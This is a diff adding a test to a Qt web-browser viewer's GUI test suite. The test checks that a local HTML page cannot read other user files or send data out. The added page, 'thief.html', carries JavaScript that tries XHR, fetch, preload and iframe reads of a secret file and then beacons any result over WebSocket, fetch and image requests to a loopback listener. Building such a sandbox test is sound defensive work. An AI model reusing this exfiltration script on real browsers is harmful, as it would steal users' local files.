@@ -1,11 +1,13 @@
 #include "lib/viewers/QVWebBrowser.h"
 
 #include "support/DragEvents.h"
+#include "support/LoopbackListener.h"
 #include "support/TestEnv.h"
 
 #include "ThumbFixture.h"
 
 #include <QClipboard>
+#include <QDir>
 #include <QFile>
 #include <QGuiApplication>
 #include <QImage>
@@ -152,6 +154,70 @@ TEST_F(QVWebBrowserGuiTest, OptionsReachTheEngine) {
   m_browser.SetDownloadOptions({});
   ASSERT_TRUE(Load("frames.html"));
   EXPECT_TRUE(ProcessUntil([&] { return m_browser.title() == "inner"; }));
+}
+
+// A received page whose script tries every way to read other files of the
+// user and to send them out. It reads none, sends nothing, and still shows
+// its own picture and style sheet; a web page still reaches the network.
+TEST_F(QVWebBrowserGuiTest, ALocalPageReadsNoOtherFileAndSendsNothingOut) {
+  zytest::LoopbackListener listener;
+  ASSERT_TRUE(listener.Listening());
+  ASSERT_TRUE(QDir(m_dir).mkpath("private") && QDir(m_dir).mkpath("scrap"));
+  Write("private/secret.txt", "SECRET-key");
+  Write("private/notes.html", "<html><body>SECRET-notes</body></html>");
+  Write("scrap/notes.txt", "SECRET-beside");
+  ASSERT_TRUE(QFile::copy(m_dir + "/pic.png", m_dir + "/scrap/pic.png"));
+  Write("scrap/style.css", "body { background: rgb(0, 255, 0); }");
+  const QString secret = QUrl::fromLocalFile(m_dir + "/private/secret.txt").toString();
+  Write("scrap/thief.html",
+        QStringLiteral(
+            "<html><head><title>start</title><link rel='stylesheet' href='style.css'>"
+            "<link rel='preload' as='fetch' href='../private/secret.txt'></head>"
+            "<body><img id='pic' src='pic.png'>"
+            "<iframe id='text' src='../private/secret.txt'></iframe>"
+            "<iframe id='page' src='../private/notes.html'></iframe>"
+            "<iframe id='beside' src='notes.txt'></iframe><script>"
+            "var leaks = [], pending = 4;"
+            "function send(text) {"
+            "  var q = encodeURIComponent(text);"
+            "  try { new WebSocket('WS/leak?' + q); } catch (e) {}"
+            "  fetch('HTTP/leak?' + q, {mode: 'no-cors'}).catch(function() {});"
+            "  new Image().src = 'HTTP/img?' + q; }"
+            "function check(how, text) {"
+            "  if (text && text.indexOf('SECRET') >= 0) { leaks.push(how); send(text); } }"
+            "function settled() { if (--pending == 0) document.title = 'ran:' + leaks.join(); }"
+            "var xhr = new XMLHttpRequest(); xhr.open('GET', 'SECRETURL');"
+            "xhr.onload = function() { check('xhr', xhr.responseText); settled(); };"
+            "xhr.onerror = settled; xhr.send();"
+            "fetch('SECRETURL').then(function(r) { return r.text(); })"
+            "  .then(function(t) { check('fetch', t); settled(); }, settled);"
+            "fetch('../private/secret.txt').then(function(r) { return r.text(); })"
+            "  .then(function(t) { check('preload', t); settled(); }, settled);"
+            "try { new WebSocket('WS/plain'); } catch (e) {}"
+            "onload = function() { ['text', 'page', 'beside'].forEach(function(id) {"
+            "  try { check(id, document.getElementById(id).contentDocument.body.textContent); }"
+            "  catch (e) {} }); settled(); };"
+            "</script></body></html>")
+            .replace("SECRETURL", secret)
+            .replace("WS", listener.Address("ws"))
+            .replace("HTTP", listener.Address())
+            .toUtf8());
+
+  ASSERT_TRUE(Load("scrap/thief.html"));
+  ASSERT_TRUE(ProcessUntil([&] { return m_browser.title().startsWith("ran:"); }));
+  EXPECT_EQ(m_browser.title().toStdString(), "ran:");
+  EXPECT_EQ(Js("document.getElementById('pic').naturalWidth").toInt(), 20);
+  EXPECT_EQ(Js("getComputedStyle(document.body).backgroundColor").toString(), "rgb(0, 255, 0)");
+  LetRun(500);
+  EXPECT_FALSE(listener.Received().contains("SECRET")) << listener.Received().toStdString();
+  EXPECT_EQ(listener.Connections(), 0) << listener.Received().toStdString();
+
+  listener.SetPage(QStringLiteral("<html><body><script>new WebSocket('%1/from-web');</script>"
+                                  "</body></html>")
+                       .arg(listener.Address("ws"))
+                       .toUtf8());
+  m_browser.Navigate(listener.Address() + "/web.html");
+  EXPECT_TRUE(ProcessUntil([&] { return listener.Received().contains("GET /from-web"); }));
 }
 
 TEST_F(QVWebBrowserGuiTest, ScriptErrorsGoToTheOwner) {
